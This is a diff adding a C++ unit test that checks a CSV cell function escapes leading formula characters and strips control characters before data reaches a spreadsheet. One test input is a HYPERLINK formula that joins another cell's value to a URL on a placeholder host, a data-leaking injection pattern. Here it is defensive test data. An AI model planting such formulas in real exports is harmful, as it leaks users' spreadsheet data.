@@ -22,6 +22,31 @@ TEST(CsvEscape, QuotesOnlyLineBreaksQuotesAndSemicolons) {
   for (const auto& [in, want] : cases) EXPECT_EQ(csv_escape(in), want) << in;
 }
 
+TEST(CsvCell, NoFormulaAndNoControlCharactersReachASpreadsheet) {
+  const std::vector<std::pair<std::string, std::string>> cases = {
+      {"=1+1", "'=1+1"},
+      {"+34 600 000 000", "'+34 600 000 000"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tcon tabulador", "'\tcon tabulador"},
+      {"\r=1", "\"'\r=1\""},
+      {"=HYPERLINK(\"http://x\"&A2;\"Ver\")", "\"'=HYPERLINK(\"\"http://x\"\"&A2;\"\"Ver\"\")\""},
+      {"\x1B=1", "'=1"},               // the escape left out, then the sign at the start
+      {"AC\x07 FNMT\x1B", "AC FNMT"},  // BEL and ESC
+      {"a\x7F\xC2\x85\xC2\x9F"
+       "b",
+       "ab"},          // DEL, C1 controls
+      {"-15", "-15"},  // a whole number is no formula
+      {"7", "7"},
+      {"-", "'-"},
+      {"Gestoría López; 3=3", "\"Gestoría López; 3=3\""},
+      {"línea 1\nlínea 2", "\"línea 1\nlínea 2\""},
+      {"ñ\xC2\xA0á", "ñ\xC2\xA0á"},  // U+00A0 is no control character
+      {"", ""},
+  };
+  for (const auto& [in, want] : cases) EXPECT_EQ(csv_cell(in), want) << in;
+}
+
 TEST(CsvExpiryDate, DayMonthYearFromTheFirstTenBytes) {
   const std::vector<std::pair<std::string, std::string>> cases = {
       {"2027-03-14T10:00:00Z", "14/03/2027"},
